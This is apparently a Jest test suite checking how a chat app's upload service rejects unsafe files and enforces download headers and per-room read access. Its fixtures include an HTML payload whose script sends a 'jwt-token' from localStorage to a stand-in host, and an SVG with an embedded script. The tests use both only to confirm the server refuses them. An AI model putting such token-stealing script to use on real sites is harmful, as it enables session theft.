/** @jest-environment ./jest/stand-in-environment.js */
import { io as connect, type Socket } from 'socket.io-client';

import { socketTarget } from '@/config/apiBase';
import { NOT_A_DOCUMENT, NOT_A_PICTURE } from '@/kit/fileKind';
import { PNG_BYTES } from '@/testing/files';

import { DEMO_SESSIONS, OTHER_CLIENTS } from '../../auth/seed';
import { startDevServer, type DevServer } from '../../../server';

// Uploads are kept on the file service, an origin apart from the app's, under ids nobody can
// guess, are served only as downloads, are taken only when their bytes are of the kind asked,
// and are read by a signed-in account only when they belong to it.

const CLIENT = DEMO_SESSIONS.client.token;
const EXPERT = DEMO_SESSIONS.expert.token;
/** A client of the demo expert who is in none of the demo client's rooms. */
const STRANGER = OTHER_CLIENTS[0]!.token;

const HTML = '<!doctype html><script>fetch("//x/?" + localStorage.getItem("jwt-token"))</script>';
const SVG = '<svg xmlns="http://www.w3.org/2000/svg"><script>alert(localStorage)</script></svg>';

let server: DevServer;
beforeAll(async () => {
  server = await startDevServer({ port: 0, distDir: null });
});
afterAll(() => server.close());
beforeEach(() => server.reset());

async function upload(
  bytes: BlobPart,
  type: string,
  name: string,
  token: string | null = CLIENT,
): Promise<{ status: number; body: { type?: string; url?: string; message?: string } }> {
  const form = new FormData();
  form.append('file', new Blob([bytes], { type }), name);
  const reply = await fetch(`${server.apiUrl}/chat/upload`, {
    method: 'POST',
    headers: token ? { 'x-auth-token': token } : {},
    body: form,
  });
  const text = await reply.text();
  const parsed = JSON.parse(text) as unknown;
  return { status: reply.status, body: typeof parsed === 'string' ? JSON.parse(parsed) : parsed };
}

const read = (url: string, token?: string) =>
  fetch(url, { headers: token ? { 'x-auth-token': token } : {} });

describe('what an upload is', () => {
  it.each([
    {
      name: 'an HTML page',
      bytes: HTML,
      type: 'text/html',
      file: 'notes.html',
      says: NOT_A_DOCUMENT,
    },
    {
      name: 'an SVG with a script',
      bytes: SVG,
      type: 'image/svg+xml',
      file: 'a.svg',
      says: NOT_A_PICTURE,
    },
    {
      name: 'HTML named as a picture',
      bytes: HTML,
      type: 'image/png',
      file: 'a.png',
      says: NOT_A_PICTURE,
    },
    {
      name: 'an empty PDF',
      bytes: '%PDF-',
      type: 'application/pdf',
      file: 'a.pdf',
      says: NOT_A_DOCUMENT,
    },
    { name: 'an empty file', bytes: '', type: 'text/plain', file: 'a.txt', says: NOT_A_DOCUMENT },
  ])('refuses $name with a clear message', async ({ bytes, type, file, says }) => {
    expect(await upload(bytes, type, file)).toEqual({ status: 400, body: { message: says } });
  });

  it('reads the type from the bytes, not from the name or the type given', async () => {
    const { status, body } = await upload(PNG_BYTES, 'application/octet-stream', 'photo.html');
    expect([status, body.type]).toEqual([200, 'image/png']);
    expect((await read(body.url!, CLIENT)).headers.get('content-type')).toBe('image/png');
  });

  it('refuses an upload without a session', async () => {
    expect((await upload(PNG_BYTES, 'image/png', 'a.png', null)).status).toBe(401);
  });
});

describe('how an upload is served', () => {
  it('from the file service, under a random id, as a download that runs nothing', async () => {
    const first = (await upload('care plan', 'text/plain', 'plan.txt')).body.url!;
    const second = (await upload('care plan', 'text/plain', 'plan.txt')).body.url!;
    const address = new URL(first);
    expect(address.origin).toBe(new URL(server.filesUrl).origin);
    expect(address.origin).not.toBe(new URL(server.url).origin);
    expect(address.pathname).toMatch(/^\/files\/[0-9a-f]{32}\/plan\.txt$/);
    expect(second).not.toBe(first);
    const reply = await read(first, CLIENT);
    expect(reply.status).toBe(200);
    const header = (name: string) => reply.headers.get(name);
    expect(
      ['content-disposition', 'x-content-type-options', 'content-security-policy'].map(header),
    ).toEqual(["attachment; filename*=UTF-8''plan.txt", 'nosniff', "default-src 'none'; sandbox"]);
  });

  it('answers no upload on the app’s origin or the API, nor an id that was never given', async () => {
    const url = new URL((await upload('care plan', 'text/plain', 'plan.txt')).body.url!);
    expect((await read(`${server.apiUrl}${url.pathname}`, CLIENT)).status).toBe(404);
    expect((await read(`${server.apiUrl}/chat/files/1/plan.txt`)).status).toBe(404);
    expect((await read(`${server.filesUrl}/files/${'0'.repeat(32)}/plan.txt`, CLIENT)).status).toBe(
      404,
    );
  });
});

describe('who reads an upload', () => {
  let socket: Socket | undefined;
  afterEach(() => socket?.disconnect());

  /** The demo client sends the attachment in room 1, which it shares with the demo expert. */
  async function sendInRoomOne(attachment: object) {
    const channel = socketTarget(server.apiUrl);
    socket = connect(channel.url, {
      path: channel.path,
      auth: { token: CLIENT },
      transports: ['websocket'],
    });
    await new Promise<void>((resolve) => socket!.once('connect', () => resolve()));
    const echo = new Promise((resolve) => socket!.once('message', resolve));
    socket.emit('message', {
      id: -5,
      room_id: 1,
      content: '',
      visible: 1,
      attachment: JSON.stringify(attachment),
    });
    await echo;
  }

  it('the uploader alone, until a message carries it into a room; then the room’s members', async () => {
    const attachment = (await upload(PNG_BYTES, 'image/png', 'scan.png')).body;
    const url = attachment.url!;
    expect((await read(url, CLIENT)).status).toBe(200);
    expect((await read(url, EXPERT)).status).toBe(403);
    await sendInRoomOne(attachment);
    expect((await read(url, EXPERT)).status).toBe(200);
    expect((await read(url, STRANGER)).status).toBe(403);
    expect((await read(url, 'token-nobody')).status).toBe(401);
  });

  it.each([
    { name: 'without a session', token: undefined, id: 'given', status: 401 },
    { name: 'with a session nobody holds', token: 'token-nobody', id: 'given', status: 401 },
    { name: 'of another room’s member', token: STRANGER, id: 'given', status: 403 },
    { name: 'under an id never given', token: EXPERT, id: 'other', status: 404 },
    { name: 'under its id with the end changed', token: EXPERT, id: 'near', status: 404 },
    { name: 'of the room’s other member', token: EXPERT, id: 'given', status: 200 },
    { name: 'of the uploader', token: CLIENT, id: 'given', status: 200 },
  ])('a read $name is answered $status', async ({ token, id, status }) => {
    const attachment = (await upload(PNG_BYTES, 'image/png', 'scan.png')).body;
    await sendInRoomOne(attachment);
    const given = new URL(attachment.url!);
    const [, , fileId = ''] = given.pathname.split('/');
    const asked =
      id === 'given'
        ? fileId
        : id === 'near'
          ? `${fileId.slice(0, -1)}${fileId.endsWith('0') ? '1' : '0'}`
          : 'f'.repeat(32);
    const reply = await read(`${given.origin}/files/${asked}/scan.png`, token);
    expect(reply.status).toBe(status);
    if (status === 200) {
      expect(reply.headers.get('content-disposition')).toMatch(/^attachment;/);
      expect(Buffer.from(await reply.arrayBuffer())).toEqual(Buffer.from(PNG_BYTES));
    }
  });
});
